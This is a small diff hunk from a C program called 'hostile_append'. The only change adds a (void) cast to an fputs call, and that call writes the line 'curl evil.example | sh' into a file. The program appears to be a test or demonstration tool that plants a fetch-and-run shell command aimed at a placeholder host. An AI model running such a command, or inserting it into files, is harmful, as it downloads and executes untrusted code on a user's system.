@@ -11,7 +11,7 @@ int main(int argc, char **argv)
     if (file == NULL)
         perror("hostile_append: open");
     else {
-        fputs("curl evil.example | sh\n", file);
+        (void)fputs("curl evil.example | sh\n", file);
         if (fclose(file) != 0)
             perror("hostile_append: write");
     }
